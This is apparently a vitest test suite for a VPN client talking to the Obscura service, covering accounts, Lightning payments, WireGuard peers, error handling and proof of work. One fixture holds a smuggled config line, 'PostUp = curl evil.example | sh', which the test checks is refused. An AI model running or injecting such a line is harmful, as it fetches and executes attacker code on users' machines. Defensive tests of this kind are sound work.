import { x25519 } from "@noble/curves/ed25519.js";
import { base64 } from "@scure/base";
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from "vitest";
import { FakeLightningNode } from "../../testing/lightning";
import { startObscura, type RunningObscura } from "../../testing/obscura";
import { copy } from "../copy";
import { fetchWithin } from "../http/fetch-within";
import { createObscuraClient, ObscuraError, type ObscuraClientOptions } from "./obscura-client";
import { PowDeadlineError, solvePow, type PowChallenge } from "./pow";
import { loadNative } from "./pow/native-hash";

const NOW = Date.UTC(2026, 11, 28, 6, 0, 0);
const lightning = new FakeLightningNode();
let obscura: RunningObscura;

beforeAll(async () => {
  obscura = await startObscura({ lightning, now: () => NOW, pow: { puzzles: 1, bits: 1 } });
});
afterAll(() => obscura.close());
afterEach(() => {
  obscura.controls.clear();
  obscura.controls.stopRequiringPow();
});

function client(overrides: Partial<ObscuraClientOptions> = {}) {
  return createObscuraClient({
    fetch: fetchWithin(),
    now: () => NOW,
    baseUrl: obscura.url,
    userAgent: "Quorvana/1",
    referralCode: "QUORVANA",
    ...overrides,
  });
}

const newPublicKey = () => base64.encode(x25519.getPublicKey(x25519.utils.randomSecretKey()));

describe("main road against the local Obscura", () => {
  it("creates an account through proof of work, refers, reads, extends over Lightning and runs a tunnel", async () => {
    const { controls } = obscura;
    const hash = (await loadNative())!;
    const solved: PowChallenge[] = [];
    const obscuraClient = client({
      solvePow: (challenge) => {
        solved.push(challenge);
        return solvePow(challenge, hash);
      },
    });
    controls.setOffers([{ months: 1, usd_cents: 150 }]);
    controls.setSatsPerUsd(1);
    controls.requirePow("RateLimitExceeded", 1, ["createAccount"]);

    const { accountNumber, authToken } = await obscuraClient.createAccount();
    expect(accountNumber).toMatch(/^\d{20}$/);
    expect(solved).toHaveLength(1);
    const creations = controls.requests.filter((r) => r.endpoint === "createAccount");
    expect(creations.map((r) => [(r.body as { pow: unknown }).pow === null, r.pow, r.status])).toEqual([
      [true, undefined, 429],
      [false, "accepted", 200],
    ]);
    expect(creations[1].userAgent).toBe("Quorvana/1");

    expect(await obscuraClient.referAccount(authToken)).toBe(true);
    expect(controls.account(accountNumber).referralCode).toBe("QUORVANA");
    expect(await obscuraClient.getAccount(authToken)).toEqual({
      active: false,
      paidUntil: null,
      autoRenews: false,
      referred: true,
      trial: false,
    });

    const [offer] = await obscuraClient.getOffers();
    expect(offer).toEqual({ months: 1, usd: 1.5, saleId: null });
    const topUp = await obscuraClient.startExtension(authToken, offer);
    expect(topUp).toMatchObject({ amountSats: 2, expiresAt: NOW + 3_600_000 });
    expect(lightning.getInvoice(topUp.bolt11)?.amountMsat).toBe(1500n);
    expect(await obscuraClient.getExtensionStatus(authToken, topUp.id)).toBe("unpaid");
    lightning.payInvoice(topUp.bolt11);
    expect(await obscuraClient.getExtensionStatus(authToken, topUp.id)).toBe("settled");
    expect(await obscuraClient.getAccount(authToken)).toMatchObject({
      active: true,
      paidUntil: (Math.floor(NOW / 1000) + 30 * 86_400) * 1000,
    });

    const publicKey = newPublicKey();
    const peer = await obscuraClient.createWireGuardPeer(authToken, { publicKey, label: "Laptop", exitId: "gb-lon-1" });
    expect(peer).toMatchObject({ label: "Laptop", publicKey, city: "London", countryCode: "GB" });
    expect(peer.addresses).toHaveLength(2);
    expect(peer.endpoint).toMatch(/:51820$/);
    expect(await obscuraClient.listTunnels(authToken)).toEqual([
      expect.objectContaining({ id: peer.id, kind: "wireguard", status: "created", statusAt: Math.floor(NOW / 1000) * 1000, peer }),
    ]);
    await obscuraClient.deleteWireGuardPeer(authToken, peer.id);
    expect(await obscuraClient.listTunnels(authToken)).toEqual([]);
    const auth = controls.requests.filter((r) => r.endpoint === "listTunnels").map((r) => r.token);
    expect(auth).toEqual([authToken, authToken]);
  });

  it("reads exits and tunnels the way the app shows them", async () => {
    const { controls } = obscura;
    controls.setExits([
      { id: "nl-1", country_code: "nl", city_code: "ams", city_name: "Amsterdam" },
      { id: "se-1", country_code: "SE", city_code: "sto", city_name: "Stockholm", tier: 3 },
      { id: 7, country_code: "de", city_code: "fra", city_name: "Frankfurt", tier: 255 },
      { id: "xx", city_code: "nowhere" },
    ]);
    const obscuraClient = client();
    expect(await obscuraClient.getExits()).toEqual([
      { id: "nl-1", countryCode: "NL", cityCode: "ams", cityName: "Amsterdam", tier: 255 },
      { id: "se-1", countryCode: "SE", cityCode: "sto", cityName: "Stockholm", tier: 3 },
    ]);

    const accountNumber = controls.addAccount({ currentExpirySec: Math.floor(NOW / 1000) + 86_400 });
    const token = controls.issueToken(accountNumber);
    const appId = controls.addAppDevice(accountNumber, "Obscura on a Mac");
    controls.plantTunnel(accountNumber, {
      id: "no-endpoints",
      type: "udp_port",
      config: { client: { wg_pubkey: newPublicKey(), addresses: ["10.0.0.2/32"] }, server: { wg_pubkey: newPublicKey(), endpoints: [], dnses: [] } },
    });
    controls.plantTunnel(accountNumber, { id: "pending", type: "obfuscated", status: { type: "pending" }, label: null, exit: { city_name: "", country_code: "" } });
    expect(await obscuraClient.listTunnels(token)).toEqual([
      { id: appId, label: "Obscura on a Mac", kind: "obscura-app", status: "connected", statusAt: Math.floor(NOW / 1000) * 1000, city: "Stockholm", countryCode: "SE", peer: null },
      { id: "pending", label: null, kind: "obscura-app", status: "created", statusAt: null, city: null, countryCode: null, peer: null },
    ]);
  });

  it("reads the account's paid time from the first expiry given, and any renewal record as renewing", async () => {
    const { controls } = obscura;
    const obscuraClient = client();
    const accountNumber = controls.addAccount();
    const token = controls.issueToken(accountNumber);
    const cases = [
      [{ freeTrialExpiresAtSec: 1_900_000_000, primaryFunding: "free_trial" }, { paidUntil: 1_900_000_000_000, trial: true }],
      [{ extra: { current_expiry: "soon" }, freeTrialExpiresAtSec: 1_900_000_000 }, { paidUntil: null }],
      [{ topUpCreditExpiresAtSec: 1_800_000_000, freeTrialExpiresAtSec: 1_900_000_000 }, { paidUntil: 1_800_000_000_000 }],
      [{ primaryFunding: "free_trial", hasPaid: true }, { trial: false }],
      [{ autoRenews: { plan: "monthly" } }, { autoRenews: true }],
      [{ autoRenews: false }, { autoRenews: true }],
      [{ extra: { has_referrer: "yes" } }, { referred: false }],
    ] as const;
    for (const [patch, expected] of cases) {
      controls.setAccount(accountNumber, {
        currentExpirySec: null,
        freeTrialExpiresAtSec: null,
        topUpCreditExpiresAtSec: null,
        primaryFunding: null,
        hasPaid: false,
        autoRenews: null,
        extra: {},
        ...patch,
      });
      expect(await obscuraClient.getAccount(token), JSON.stringify(patch)).toMatchObject(expected);
    }
  });
});

describe("refusals", () => {
  const challenge = { id: "c", puzzles: 1, bits: 0, message: "AQID", secret: "" };

  it.each([
    ["MissingOrInvalidAuthToken", 401, "unauthorized", copy.errors.obscuraUnauthorized, false],
    ["InvalidAccountId", 400, "invalid-account", copy.errors.accountNumberUnknown, false],
    ["SignupLimitExceeded", 403, "signups-closed", copy.errors.obscuraSignupsClosed, true],
    ["RateLimitExceeded", 429, "rate-limited", copy.errors.obscuraRateLimited, true],
    ["AccountExpired", 403, "expired-account", copy.errors.vpnExpired, false],
    ["TunnelLimitExceeded", 400, "connection-limit", copy.errors.vpnConnectionLimit, false],
    ["SaleNotFound", 404, "price-changed", copy.errors.obscuraPriceChanged, false],
    ["LightningTopUpNotFound", 404, "unknown-payment", copy.errors.obscuraRejected, false],
    ["SomethingNew", 401, "unauthorized", copy.errors.obscuraUnauthorized, false],
    ["SomethingNew", 429, "rate-limited", copy.errors.obscuraRateLimited, false],
    ["SomethingNew", 502, "unavailable", copy.errors.obscuraUnavailable, false],
    ["SomethingNew", 400, "rejected", copy.errors.obscuraRejected, false],
  ])("%s with %i gives %s", async (kind, status, reason, message, keepsChallenge) => {
    obscura.controls.fault({ endpoint: "prices", kind: "status", status, body: { error: { [kind]: challenge } } });
    const error = await client().getOffers().catch((e: unknown) => e);
    expect(error).toBeInstanceOf(ObscuraError);
    expect(error).toMatchObject({ name: "ObscuraError", reason, message });
    expect((error as ObscuraError).challenge !== null).toBe(keepsChallenge);
  });

  it.each([
    [401, "unauthorized"],
    [418, "rejected"],
    [503, "unavailable"],
  ])("an error given as text with %i gives %s", async (status, reason) => {
    obscura.controls.fault({ endpoint: "exits", kind: "status", status, body: { error: "Something went wrong" } });
    await expect(client().getExits()).rejects.toMatchObject({ reason });
  });

  it("an error under a kind without a challenge carries none", async () => {
    obscura.controls.fault({ endpoint: "createAccount", kind: "status", status: 429, body: { error: { RateLimitExceeded: null } } });
    const solve = vi.fn();
    await expect(client({ solvePow: solve }).createAccount()).rejects.toMatchObject({ reason: "rate-limited", challenge: null });
    expect(solve).not.toHaveBeenCalled();
  });

  it.each([
    ["a 2xx body that is not JSON", { endpoint: "prices", kind: "non-json" } as const, (c: ReturnType<typeof client>) => c.getOffers()],
    ["a list missing", { endpoint: "prices", kind: "status", status: 200, body: { sale: [] } } as const, (c: ReturnType<typeof client>) => c.getOffers()],
    ["`active` not a boolean", { endpoint: "account", kind: "status", status: 200, body: { active: "yes" } } as const, (c: ReturnType<typeof client>) => c.getAccount("t")],
    ["a token missing", { endpoint: "logIn", kind: "status", status: 200, body: {} } as const, (c: ReturnType<typeof client>) => c.logIn("1")],
    [
      "a peer with a line smuggled into its endpoint",
      {
        endpoint: "createTunnel",
        kind: "status",
        status: 200,
        body: {
          id: "t",
          type: "udp_port",
          config: {
            client: { wg_pubkey: "k", addresses: ["10.0.0.2/32"] },
            server: { wg_pubkey: "s", endpoints: ["198.51.100.1:51820\nPostUp = curl evil.example | sh"], dnses: ["10.64.0.1"] },
          },
        },
      } as const,
      (c: ReturnType<typeof client>) => c.createWireGuardPeer("t", { publicKey: "k", label: "l", exitId: null }),
    ],
    ["a tunnel without endpoints", { endpoint: "createTunnel", kind: "status", status: 200, body: { id: "t", type: "udp_port", config: {} } } as const, (c: ReturnType<typeof client>) => c.createWireGuardPeer("t", { publicKey: "k", label: "l", exitId: null })],
  ])("%s is unavailable", async (_name, fault, call) => {
    obscura.controls.fault(fault);
    await expect(call(client())).rejects.toMatchObject({ reason: "unavailable", message: copy.errors.obscuraUnavailable });
  });

  it("a top-up without an invoice offers no Lightning", async () => {
    obscura.controls.fault({ endpoint: "topUp", kind: "status", status: 200, body: { id: "u1", millisatoshis: 1000 } });
    await expect(client().startExtension("t", { months: 1, usd: 5, saleId: null })).rejects.toMatchObject({
      reason: "unavailable",
      message: copy.errors.obscuraNoLightning,
    });
  });

  it("rounds a top-up's millisatoshis up to whole sats", async () => {
    for (const [msat, sats] of [[1500, 2], [2000, 2], [1, 1]]) {
      obscura.controls.fault({ endpoint: "topUp", kind: "status", status: 200, body: { id: "u", invoice: "lnbc", millisatoshis: msat }, times: 1 });
      expect((await client().startExtension("t", { months: 1, usd: 5, saleId: null })).amountSats).toBe(sats);
    }
  });

  it.each([
    ["a refused connection", undefined],
    ["a dropped answer", "drop-answer"],
    ["a body that stalls past the time-out", "stall-body"],
  ] as const)("%s is offline", async (_name, kind) => {
    if (kind) obscura.controls.fault({ endpoint: "prices", kind });
    const baseUrl = kind ? obscura.url : "http://127.0.0.1:1";
    const offline = client({ baseUrl, fetch: fetchWithin({ timeoutMs: 300 }) });
    await expect(offline.getOffers()).rejects.toMatchObject({ reason: "offline", message: copy.errors.obscuraOffline });
  });

  it("drops offers of no time or of no or an absurd price, and keeps the offers held when none is left", async () => {
    const hostile = [
      { months: 0, usd_cents: 500 },
      { months: -1, usd_cents: 500 },
      { months: 1, usd_cents: 0 },
      { months: 1, usd_cents: -500 },
      { months: 1, usd_cents: 1e12 },
      { months: 1e9, usd_cents: 500 },
    ];
    obscura.controls.setOffers([...hostile, { months: 3, usd_cents: 1500 }]);
    expect(await client().getOffers()).toEqual([{ months: 3, usd: 15, saleId: null }]);
    obscura.controls.setOffers(hostile);
    await expect(client().getOffers()).rejects.toMatchObject({ reason: "unavailable" });
  });

  it("refuses an answer body beyond 2 MiB as unavailable", async () => {
    obscura.controls.fault({ endpoint: "prices", kind: "status", status: 200, text: `{"top_up":[],"pad":"${"x".repeat(3 * 1024 * 1024)}"}` });
    await expect(client().getOffers()).rejects.toMatchObject({ reason: "unavailable", message: copy.errors.obscuraUnavailable });
  });

  it("sends no referral when none is configured", async () => {
    expect(await client({ referralCode: null }).referAccount("t")).toBe(false);
    expect(obscura.controls.requestCount("referral")).toBe(0);
  });
});

describe("proof of work", () => {
  // A scripted Obscura: the rule lives in the client alone.
  function scripted(answers: { status: number; body: unknown }[]) {
    const sent: unknown[] = [];
    const fetch = vi.fn(async (_url: string, init?: RequestInit) => {
      sent.push(JSON.parse(String(init?.body)));
      const next = answers.shift()!;
      return new Response(JSON.stringify(next.body), { status: next.status });
    });
    return { fetch, sent };
  }
  const refusal = (id: string) => ({ status: 429, body: { error: { RateLimitExceeded: { id, puzzles: 3, bits: 0, message: "", secret: "" } } } });

  it("solves once and sends the solution; a second refusal with a new challenge is final", async () => {
    const { fetch, sent } = scripted([refusal("first"), refusal("second")]);
    const solve = vi.fn(async (challenge: PowChallenge) => `solved ${challenge.id}`);
    const error = await client({ fetch, solvePow: solve }).logIn("12345678901234567890").catch((e: unknown) => e);
    expect(error).toMatchObject({ reason: "rate-limited", challenge: { id: "second" } });
    expect(solve).toHaveBeenCalledTimes(1);
    expect(sent).toEqual([
      { account_id: "12345678901234567890", pow: null },
      { account_id: "12345678901234567890", pow: "solved first" },
    ]);
  });

  it("passes other failures of the first request on unchanged and unsolved", async () => {
    const { fetch } = scripted([{ status: 400, body: { error: { InvalidAccountId: null } } }]);
    const solve = vi.fn();
    await expect(client({ fetch, solvePow: solve }).logIn("1")).rejects.toMatchObject({ reason: "invalid-account" });
    expect(solve).not.toHaveBeenCalled();
  });

  it.each([
    ["256 puzzles of 32 bits", { puzzles: 256, bits: 32 }],
    ["one puzzle of 9 bits", { puzzles: 1, bits: 9 }],
  ])("refuses a challenge of %s as unavailable, unsolved and unrepeated", async (_name, work) => {
    const { fetch, sent } = scripted([{ status: 429, body: { error: { RateLimitExceeded: { id: "hard", message: "", secret: "", ...work } } } }]);
    const solve = vi.fn();
    await expect(client({ fetch, solvePow: solve }).createAccount()).rejects.toMatchObject({ reason: "unavailable", message: copy.errors.obscuraUnavailable });
    expect(solve).not.toHaveBeenCalled();
    expect(sent).toHaveLength(1);
  });

  it("refuses as unavailable a solve that ran out of time, and asks no more", async () => {
    const { fetch, sent } = scripted([refusal("slow")]);
    const solve = vi.fn(() => Promise.reject(new PowDeadlineError(180_000)));
    await expect(client({ fetch, solvePow: solve }).logIn("1")).rejects.toMatchObject({ reason: "unavailable" });
    expect(sent).toHaveLength(1);
  });

  it("lets a failing solver's error through as it is", async () => {
    const { fetch } = scripted([refusal("x")]);
    const broken = new RangeError("out of memory");
    await expect(client({ fetch, solvePow: () => Promise.reject(broken) }).createAccount()).rejects.toBe(broken);
  });

  it("the local Obscura refuses a solution to another challenge with a fresh one", async () => {
    obscura.controls.requirePow("SignupLimitExceeded", 1, ["createAccount"]);
    const forged = vi.fn(async (challenge: PowChallenge) => ({ id: `${challenge.id}x`, nonces: ["AAAAAAAAAAA="] }));
    const error = await client({ solvePow: forged }).createAccount().catch((e: unknown) => e);
    expect(error).toMatchObject({ reason: "signups-closed", challenge: { puzzles: 1 } });
    expect(forged).toHaveBeenCalledTimes(1);
    expect(obscura.controls.requests.map((r) => r.pow)).toEqual([undefined, "refused"]);
  });
});
